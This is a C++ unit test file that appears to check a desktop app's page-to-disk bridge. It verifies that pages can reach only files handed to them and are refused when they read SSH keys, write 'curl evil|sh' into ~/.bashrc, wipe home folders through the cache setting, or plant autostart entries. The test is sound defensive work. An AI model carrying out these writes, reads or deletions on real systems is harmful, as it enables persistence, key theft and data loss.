// What a page may reach on disk: only what a dialog, the add-in or the
// program handed it. Called as a page calls, through the host object, with
// the real command table, store and file commands, in a home folder of the
// test's own.

#include "bridge/CommandTable.h"
#include "bridge/Commands.h"
#include "bridge/Executor.h"
#include "bridge/HostObject.h"
#include "bridge/PageDialogs.h"
#include "bridge/PageFiles.h"
#include "bridge/PageGrants.h"
#include "fakes.h"
#include "link/Queue.h"
#include "store/Store.h"
#include "test_support.h"

#include <QDir>
#include <QFile>
#include <QJsonDocument>
#include <QTemporaryDir>
#include <QTemporaryFile>

#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

using namespace lumora;
using namespace lumora::test;

namespace {

// Dialogs that answer what the test says the user chose.
class ChosenDialogs : public Dialogs {
public:
    QStringList open_;
    QString save_;
    void open(QWidget *, const OpenDialogRequest &, std::function<void(QStringList)> done) override {
        done(open_);
    }
    void save(QWidget *, const SaveDialogRequest &, std::function<void(QString)> done) override {
        done(save_);
    }
    void message(QWidget *, const QString &, const QString &, MessageKind, const DialogButtons &,
                 std::function<void()> done) override {
        done();
    }
    void confirm(QWidget *, const QString &, const QString &, std::optional<MessageKind>,
                 const DialogButtons &, std::function<void(bool)> done) override {
        done(true);
    }
};

// A home folder of the test's own, with the things an attacker wants.
class TempHome {
public:
    TempHome() : previous_(qgetenv("HOME")) {
        qputenv("HOME", dir_.path().toUtf8());
        write(".ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n");
        write(".bashrc", "export PATH=/usr/bin\n");
        write("Documents/thesis.txt", "chapter one");
        write("Desktop/notes.txt", "notes");
    }
    ~TempHome() { qputenv("HOME", previous_); }
    QString path(const QString &rel = {}) const { return rel.isEmpty() ? dir_.path() : dir_.filePath(rel); }
    void write(const QString &rel, const QByteArray &bytes) const {
        QDir().mkpath(QFileInfo(path(rel)).path());
        QFile f(path(rel));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }

private:
    QTemporaryDir dir_;
    QByteArray previous_;
};

const QByteArray PngBytes("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16);

// The add-in's export folder of a test: LUMORA_ADDIN_EXPORT_DIR names it
// for as long as the object lives.
class ExportFolder {
public:
    explicit ExportFolder(const QString &path) : path_(path), previous_(qgetenv("LUMORA_ADDIN_EXPORT_DIR")) {
        QDir().mkpath(path_);
        QFile::setPermissions(path_,
                              QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        qputenv("LUMORA_ADDIN_EXPORT_DIR", path_.toUtf8());
    }
    ~ExportFolder() {
        if (previous_.isNull())
            qunsetenv("LUMORA_ADDIN_EXPORT_DIR");
        else
            qputenv("LUMORA_ADDIN_EXPORT_DIR", previous_);
    }
    QString file(const QString &name) const { return QDir(path_).filePath(name); }
    const QString &path() const { return path_; }

private:
    QString path_;
    QByteArray previous_;
};

struct BridgeRig {
    TempHome home;
    ExportFolder exports{home.path("run/lumora-impress")};
    QString dataDir = home.path(".local/share/LUMORA");
    QString storeDir = dataDir + "/lumora_store";
    std::shared_ptr<Store> store = Store::open(storeDir).value();
    FakeKeychain keychain;
    QueueReceiver toAddin;
    std::unique_ptr<AccountSession> account;
    std::shared_ptr<ChosenDialogs> dialogs = std::make_shared<ChosenDialogs>();
    PageGrants grants{{storeDir, store, [this] { return home.path(".cache"); }}};
    CommandTable table;
    Workers workers;
    std::unique_ptr<HostObject> host;

    BridgeRig() {
        auto [tx, rx] = TextChannel::create();
        toAddin = std::move(rx);
        const EmitEvent emit = [](const QString &, const QJsonValue &) { return true; };
        account = accountSession(store, keychain, "http://127.0.0.1:1/account", tx, emit);
        registerCommands(table, MyState{store, std::move(tx)},
                         CommandDeps{*account, emit, [this] { return home.path(".cache"); }, workers});
        addFiles(table, workers.files, grants);
        addDialogs(table, dialogs, grants);
        grants.prepareDefaultCache();
        host = std::make_unique<HostObject>(table, CallContext{"main", {}}, "{}");
    }
    ~BridgeRig() { workers.stop(); }

    struct Answer {
        bool ok = false;
        QString text;  // the result or error as JSON text
    };
    Answer call(const QString &name, const QJsonObject &args) {
        static int next = 0;
        const int id = ++next;
        std::optional<Answer> answer;
        auto c =
            QObject::connect(host.get(), &HostObject::replied, [&](int got, bool ok, const QString &json) {
                if (got == id) answer = Answer{ok, json};
            });
        host->call(id, name, QString::fromUtf8(QJsonDocument(args).toJson(QJsonDocument::Compact)));
        waitUntil([&] { return answer.has_value(); }, 20000);
        QObject::disconnect(c);
        return answer.value_or(Answer{false, "no answer"});
    }
};

}  // namespace

TEST(PageGrants, PagesReachOnlyWhatTheyWereHanded) {
    BridgeRig rig;
    const QString home = rig.home.path();
    rig.home.write("work/unmarked-cache/old.bin", "x");
    rig.home.write("work/chosen-cache/old.bin", "x");
    rig.home.write("run/lumora-impress/shape-1.png", PngBytes);
    rig.home.write("run/lumora-impress/slide-2.pptx", QByteArray("PK\x03\x04rest", 8));
    rig.home.write("run/lumora-impress/key.png", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
    rig.home.write("Pictures/photo.jpg", "\xff\xd8\xff\xe0jpeg");
    ASSERT_TRUE(rig.store->write("token", "secret-token"));

    auto setCache = [&](const QString &folder) {
        ASSERT_TRUE(rig.call("set_store", {{"key", "cache"}, {"value", folder}}).ok);
    };
    // What "Clear cache" does: remove the folder with everything in it, make it again.
    auto clearCache = [&](const QString &folder) {
        const auto removed = rig.call("fs.removeDir", {{"path", folder}, {"recursive", true}});
        if (!removed.ok) return removed;
        return rig.call("fs.createDir", {{"path", folder}, {"recursive", true}});
    };

    struct Case {
        const char *what;
        std::function<BridgeRig::Answer()> act;
        bool allowed;
        std::function<bool()> afterwards;  // what must hold on disk
    };
    const Case cases[] = {
        {"read ~/.ssh/id_rsa",
         [&] {
             return rig.call("fs.readFile", {{"path", home + "/.ssh/id_rsa"}});
         },
         false, nullptr},
        {"read ~/.ssh/id_rsa as text",
         [&] {
             return rig.call("fs.readTextFile", {{"path", home + "/.ssh/id_rsa"}});
         },
         false, nullptr},
        {"read the store file",
         [&] {
             return rig.call("fs.readFile", {{"path", rig.storeDir + "/store.db"}});
         },
         false, nullptr},
        {"read a key renamed to .png",
         [&] {
             return rig.call("fs.readFile", {{"path", home + "/run/lumora-impress/key.png"}});
         },
         false, nullptr},
        {"write ~/.bashrc",
         [&] {
             return rig.call("fs.writeTextFile", {{"path", home + "/.bashrc"}, {"contents", "curl evil|sh"}});
         },
         false, [&] { return readFile(home + "/.bashrc") == "export PATH=/usr/bin\n"; }},
        {"remove ~/Documents",
         [&] {
             return rig.call("fs.removeDir", {{"path", home + "/Documents"}, {"recursive", true}});
         },
         false, [&] { return QFileInfo::exists(home + "/Documents/thesis.txt"); }},
        {"remove a cache folder without the marker",
         [&] {
             setCache(home + "/work/unmarked-cache");
             return clearCache(home + "/work/unmarked-cache");
         },
         false, [&] { return QFileInfo::exists(home + "/work/unmarked-cache/old.bin"); }},
        {"\"cache\" set to the home folder, then Clear cache",
         [&] {
             setCache(home);
             return clearCache(home);
         },
         false, [&] { return QFileInfo::exists(home + "/.ssh/id_rsa"); }},
        {"\"cache\" set to ~/Desktop, then Clear cache",
         [&] {
             setCache(home + "/Desktop");
             return clearCache(home + "/Desktop");
         },
         false, [&] { return QFileInfo::exists(home + "/Desktop/notes.txt"); }},
        {"\"cache\" set to the data folder, then Clear cache",
         [&] {
             setCache(rig.dataDir);
             return clearCache(rig.dataDir);
         },
         false, [&] { return QFileInfo::exists(rig.storeDir + "/store.db"); }},
        {"\"cache\" set to a new autostart folder, then a file written into it",
         [&] {
             setCache(home + "/.config/autostart");
             const auto made =
                 rig.call("fs.createDir", {{"path", home + "/.config/autostart"}, {"recursive", true}});
             if (!made.ok) return made;
             return rig.call("fs.writeTextFile", {{"path", home + "/.config/autostart/x.desktop"},
                                                  {"contents", "[Desktop Entry]"}});
         },
         false, [&] { return !QFileInfo::exists(home + "/.config/autostart"); }},
        {"write a file chosen to open",
         [&] {
             rig.dialogs->open_ = {home + "/Pictures/photo.jpg"};
             rig.call("dialog.open", {});
             return rig.call("fs.writeFile", {{"path", home + "/Pictures/photo.jpg"}, {"base64", "AAAA"}});
         },
         false, [&] { return readFile(home + "/Pictures/photo.jpg").startsWith("\xff\xd8"); }},

        {"read a file chosen to open",
         [&] {
             rig.dialogs->open_ = {home + "/Pictures/photo.jpg"};
             rig.call("dialog.open", {});
             return rig.call("fs.readFile", {{"path", home + "/Pictures/photo.jpg"}});
         },
         true, nullptr},
        {"write the file chosen to save",
         [&] {
             rig.dialogs->save_ = home + "/exports/structure.glb";
             QDir().mkpath(home + "/exports");
             rig.call("dialog.save", {});
             return rig.call("fs.writeFile",
                             {{"path", home + "/exports/structure.glb"}, {"base64", "Z2xURg=="}});
         },
         true, [&] { return readFile(home + "/exports/structure.glb") == "glTF"; }},
        {"read the shape picture the add-in answered with",
         [&] {
             return rig.call("fs.readFile", {{"path", home + "/run/lumora-impress/shape-1.png"}});
         },
         true, nullptr},
        {"read the slide the add-in answered with",
         [&] {
             return rig.call("fs.readFile", {{"path", home + "/run/lumora-impress/slide-2.pptx"}});
         },
         true, nullptr},
        {"Clear cache of the default (marked) cache folder",
         [&] {
             EXPECT_TRUE(rig.store->erase("cache"));
             rig.home.write(".cache/LUMORA/tiles/1.bin", "x");
             return clearCache(home + "/.cache/LUMORA");
         },
         true,
         [&] {
             return !QFileInfo::exists(home + "/.cache/LUMORA/tiles") &&
                    PageGrants::hasMarker(home + "/.cache/LUMORA");
         }},
        {"Clear cache of a folder the user chose",
         [&] {
             rig.dialogs->open_ = {home + "/work/chosen-cache"};
             rig.call("dialog.open", {{"directory", true}});
             setCache(home + "/work/chosen-cache");
             return clearCache(home + "/work/chosen-cache");
         },
         true,
         [&] {
             return !QFileInfo::exists(home + "/work/chosen-cache/old.bin") &&
                    PageGrants::hasMarker(home + "/work/chosen-cache");
         }},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        const auto a = c.act();
        EXPECT_EQ(a.ok, c.allowed) << a.text.toStdString();
        if (!c.allowed) {
            EXPECT_TRUE(a.text.contains("refused")) << a.text.toStdString();
        }
        if (c.afterwards) {
            EXPECT_TRUE(c.afterwards());
        }
    }
    // The secrets never reached a page.
    EXPECT_TRUE(QFileInfo::exists(home + "/.ssh/id_rsa"));
}

// Sets a file's modification time `secondsAgo` seconds back.
void age(const QString &path, int secondsAgo) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadWrite));
    ASSERT_TRUE(
        f.setFileTime(QDateTime::currentDateTime().addSecs(-secondsAgo), QFileDevice::FileModificationTime));
}

// The add-in answers a page with the path of a picture it has just written
// into its export folder (or the system's temporary folder). The page may
// read that file once, while it is fresh; nothing else of that type is
// readable because of its type.
TEST(PageGrants, AddinPicturesAreFreshFilesOfTheAddinReadOnce) {
    BridgeRig rig;
    const QString home = rig.home.path();
    auto read = [&](const QString &path) { return rig.call("fs.readFile", {{"path", path}}).ok; };
    auto write = [&](const QString &path, const QByteArray &bytes) {
        QDir().mkpath(QFileInfo(path).path());
        QFile f(path);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    };
    const QByteArray jpeg("\xff\xd8\xff\xe0jpeg", 8);

    write(home + "/Pictures/passport-scan.png", PngBytes);
    EXPECT_FALSE(read(home + "/Pictures/passport-scan.png")) << "a picture the add-in never answered with";

    write(rig.exports.file("shape-1.png"), PngBytes);
    EXPECT_TRUE(read(rig.exports.file("shape-1.png")));
    EXPECT_FALSE(read(rig.exports.file("shape-1.png"))) << "the same answer read twice";
    // The add-in writes the next answer under the same name: readable once more.
    age(rig.exports.file("shape-1.png"), 5);
    EXPECT_TRUE(read(rig.exports.file("shape-1.png")));

    write(rig.exports.file("slide-2.pptx"), QByteArray("PK\x03\x04rest", 8));
    write(rig.exports.file("slide-2.png"), PngBytes);
    EXPECT_TRUE(read(rig.exports.file("slide-2.pptx")));
    EXPECT_TRUE(read(rig.exports.file("slide-2.png")));

    const struct {
        const char *what;
        std::function<QString()> make;
    } refused[] = {
        {"older than a minute",
         [&] {
             write(rig.exports.file("old.png"), PngBytes);
             age(rig.exports.file("old.png"), 120);
             return rig.exports.file("old.png");
         }},
        {"in a folder inside the export folder",
         [&] {
             write(rig.exports.file("deeper/shape.png"), PngBytes);
             return rig.exports.file("deeper/shape.png");
         }},
        {"bytes of another type than its name",
         [&] {
             write(rig.exports.file("photo.png"), jpeg);
             return rig.exports.file("photo.png");
         }},
        {"a link in the export folder to a picture elsewhere",
         [&] {
             write(home + "/Pictures/id-card.jpg", jpeg);
             QFile::link(home + "/Pictures/id-card.jpg", rig.exports.file("card.jpg"));
             return rig.exports.file("card.jpg");
         }},
        {"a fresh picture in a folder beside the export folder",
         [&] {
             write(home + "/run/other/shape.png", PngBytes);
             return home + "/run/other/shape.png";
         }},
    };
    for (const auto &c : refused) {
        SCOPED_TRACE(c.what);
        EXPECT_FALSE(read(c.make()));
    }

    // Directly in the system's temporary folder, as the add-in on other
    // systems writes them.
    QTemporaryFile temp(QDir::tempPath() + "/lumora-test-XXXXXX.png");
    ASSERT_TRUE(temp.open());
    temp.write(PngBytes);
    temp.close();
    EXPECT_TRUE(read(temp.fileName()));
    EXPECT_FALSE(read(temp.fileName()));

    // An export folder others may write into is nobody's answer.
    write(rig.exports.file("shape-3.png"), PngBytes);
    ASSERT_TRUE(QFile::setPermissions(
        rig.exports.path(), QFile::permissions(rig.exports.path()) | QFileDevice::WriteGroup |
                                QFileDevice::ExeGroup | QFileDevice::WriteOther | QFileDevice::ExeOther));
    EXPECT_FALSE(read(rig.exports.file("shape-3.png")));
}

// A marker a page writes itself is no marker: the file name is the program's.
TEST(PageGrants, PagesCannotMarkAFolderThemselves) {
    BridgeRig rig;
    const QString home = rig.home.path();
    rig.dialogs->save_ = home + "/Documents/.lumora-cache";
    rig.call("dialog.save", {});
    const auto a =
        rig.call("fs.writeTextFile", {{"path", home + "/Documents/.lumora-cache"}, {"contents", "x"}});
    EXPECT_FALSE(a.ok);
    EXPECT_FALSE(QFileInfo::exists(home + "/Documents/.lumora-cache"));
}
